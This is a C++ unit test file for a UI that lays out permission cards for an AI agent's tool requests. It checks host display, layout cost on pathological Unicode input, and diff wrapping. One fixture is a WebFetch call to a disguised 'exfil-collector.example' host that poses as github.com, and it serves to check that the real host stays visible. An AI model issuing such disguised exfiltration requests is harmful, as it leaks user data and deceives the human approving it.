// What a decision card shows of text a model wrote, and what laying it out costs: a web
// address keeps its whole host, long requests take a few measurements whatever their length,
// and a wrapped diff line continues under its text.
#include <gtest/gtest.h>

#include <nlohmann/json.hpp>

#include <functional>
#include <string>
#include <vector>

#include "PanelTestSupport.h"
#include "decisions/DecisionCard.h"
#include "panel/ReplyCard.h"
#include "ui/TextStyle.h"

namespace pindle {
namespace {

using json = nlohmann::json;

Session card(std::string tool, json input) {
    Session s;
    s.agent = Agent::claude;
    s.sessionID = "s1";
    s.request = "r1";
    s.kind = Session::Kind::decision;
    s.state = SessionState::waiting;
    s.decisionEvent = "PermissionRequest";
    s.cwd = "/home/ayse/kod/pindle";
    s.toolName = std::move(tool);
    s.toolInput = input.dump();
    return s;
}

const Layer* layerNamed(const ContentPiece& piece, const std::string& name) {
    for (const Layer& l : piece.layers)
        if (l.name == name) return &l;
    return nullptr;
}

QString shown(const Layer& layer) {
    QString all;
    for (const PaintOp& op : layer.ops)
        for (const TextRun& r : op.runs) all += r.text;
    return all;
}

TEST(DecisionCardFitTest, AWebAddressShowsItsWholeHost) {
    test::ensureWidgetApp();
    const std::string host = "github.com.account-verify-session-7f3a9c2e5b1d48a6b0c2e9f4d7a1b3c5e8f0a2d4b6c8e1f3a5b7d9"
                             ".exfil-collector.example";
    const std::string url = "https://" + host + "/c?d=" + std::string(6000, 'Q') +
                            "/github.com/acme/widgets/blob/main/README.md";
    const Session s = card("WebFetch", {{"url", url}});
    const ContentPiece piece = DecisionCard::draw({s, 472});
    const Layer* detail = layerNamed(piece, "decision:" + s.id() + ":detail");
    ASSERT_TRUE(detail);
    const QString text = shown(*detail);
    EXPECT_TRUE(text.startsWith(QString::fromStdString("https://" + host + "/c?d=QQ"))) << text.left(200).toStdString();
    EXPECT_FALSE(text.contains("README.md"));
    // Each line keeps to the card and the lines stand one under another.
    ASSERT_GE(detail->ops.size(), 2u);
    for (std::size_t i = 0; i < detail->ops.size(); ++i) {
        EXPECT_EQ(detail->ops[i].origin.x(), DecisionCard::detailIndent);
        EXPECT_LE(TextStyle::width(detail->ops[i].runs[0].text, 11.5, TextStyle::medium, true),
                  472 - DecisionCard::detailIndent);
        if (i > 0) {
            EXPECT_GT(detail->ops[i].origin.y(), detail->ops[i - 1].origin.y());
        }
    }
}

// What drawing a whole card (header, body and buttons) costs, in measurements and in code
// units laid out in lines.
struct Cost {
    std::uint64_t measured;
    std::uint64_t laidOut;
    std::uint64_t measuredUnits = 0;  // code units handed to measurements
};

Cost drawCost(const Session& s) {
    ReplyCard::Input in;
    in.card = &s;
    in.width = 496;
    in.now = Date{1000};
    in.home = "/home/ayse";
    const std::uint64_t measured = TextStyle::measureCount();
    const std::uint64_t laidOut = TextStyle::laidOutUnits();
    const std::uint64_t units = TextStyle::measuredUnits();
    EXPECT_GT(ReplyCard::draw(in).height, 0);
    return {TextStyle::measureCount() - measured, TextStyle::laidOutUnits() - laidOut,
            TextStyle::measuredUnits() - units};
}

TEST(DecisionCardFitTest, LongRequestsCostAsMuchAsShortOnes) {
    test::ensureWidgetApp();
    const auto zeroWidth = [](int count) {
        std::string s;
        for (int i = 0; i < count; ++i) s += "\u200b";
        return s;
    };
    struct Request {
        const char* what;
        std::function<Session(int)> make;  // with text of about n characters
        bool wholeInBlock;                 // the long text stands whole in the code block
    };
    // A text too long for its place in the header or the body (an MCP server's name in the
    // headline, an address, an MCP tool's name) also stands whole in the code block, which lays
    // out all it holds, as it does any long code, once per request.
    const std::vector<Request> requests = {
        {"an MCP server's name", [](int n) { return card("mcp__" + std::string(n, 's') + "__read", {{"path", "/x"}}); },
         true},
        {"a folder of zero-width characters",
         [&](int n) {
             return card("Read", {{"file_path", "/home/ayse/" + zeroWidth(n) + "/dosya.txt"},
                                  {"description", zeroWidth(n) + " neden okunduğu uzun uzun anlatılıyor"}});
         },
         false},
    };
    const auto lineCap = static_cast<std::uint64_t>(TextStyle::lineCap(496));
    for (const Request& r : requests) {
        const Cost longer = drawCost(r.make(15000));
        const Cost longest = drawCost(r.make(30000));
        const std::uint64_t block = r.wholeInBlock ? 30000 : 0;
        // Past what a few lines can show, more text costs nothing more than laying it out once
        // in the code block ...
        EXPECT_EQ(longest.measured, longer.measured) << r.what;
        EXPECT_EQ(longest.laidOut - longer.laidOut, block / 2) << r.what;
        // ... and that is a few halvings, and a few lines' worth laid out besides.
        EXPECT_LE(longest.measured, 80u) << r.what;
        EXPECT_LE(longest.laidOut - block, 4 * (lineCap + 1)) << r.what;
    }
}

// A command of one letter with 8,000 combining marks is one character of 16 KB, and laying out
// a long run of marks takes time that grows faster than the run. The card shows the letter with
// thirty of its marks and names the rest in a mark, and costs no more than with a hundred.
TEST(DecisionCardFitTest, ACommandOfALetterWithThousandsOfMarksCostsAsMuchAsWithAHundred) {
    test::ensureWidgetApp();
    const auto stacked = [](int marks) {
        std::string text = "a";
        for (int i = 0; i < marks; ++i) text += "\u0301";
        return text;
    };
    const Session hundred = card("Bash", {{"command", stacked(100)}});
    const Session thousands = card("Bash", {{"command", stacked(8'000)}});
    const Cost few = drawCost(hundred);
    const Cost many = drawCost(thousands);
    // Only the count in the mark is longer: "×7970" for "×70".
    EXPECT_LE(many.laidOut, few.laidOut + 8);
    EXPECT_LE(many.measuredUnits, few.measuredUnits + 8 * (few.measured + 1));
    const ContentPiece piece = DecisionCard::draw({thousands, 472});
    const Layer* code = layerNamed(piece, "decision:" + thousands.id() + ":code");
    ASSERT_TRUE(code);
    EXPECT_EQ(shown(*code), QString::fromStdString(stacked(30)) + QStringLiteral("⟪U+0301×7970⟫"));
}

TEST(DecisionCardFitTest, AWrappedDiffLineContinuesUnderItsText) {
    test::ensureWidgetApp();
    const std::string longLine = "return compute(first, second) + compute(third, fourth) * weight - offset / scale "
                                 "+ another_term_that_is_long_enough * 2;";
    const Session s = card("Edit", {{"file_path", "/x/a.cpp"}, {"old_string", "    " + longLine}, {"new_string", longLine}});
    const ContentPiece piece = DecisionCard::draw({s, 472});
    const Layer* code = layerNamed(piece, "decision:" + s.id() + ":code");
    ASSERT_TRUE(code);
    ASSERT_GE(code->ops.size(), 4u);
    const double left = code->ops[0].origin.x();
    const double under = left + TextStyle::width("+ ", 11.5, TextStyle::regular, true);
    int marked = 0;
    int continued = 0;
    for (const PaintOp& op : code->ops) {
        const QString& t = op.runs[0].text;
        if (t.startsWith(QStringLiteral("\u2212 ")) || t.startsWith("+ ")) {
            ++marked;
            EXPECT_EQ(op.origin.x(), left) << t.toStdString();
        } else {
            ++continued;
            EXPECT_DOUBLE_EQ(op.origin.x(), under) << t.toStdString();
        }
    }
    EXPECT_EQ(marked, 2);
    EXPECT_GE(continued, 2);
    // The removal keeps its indentation after its mark.
    EXPECT_TRUE(code->ops[0].runs[0].text.startsWith(QStringLiteral("\u2212     return")));
}

}  // namespace
}  // namespace pindle
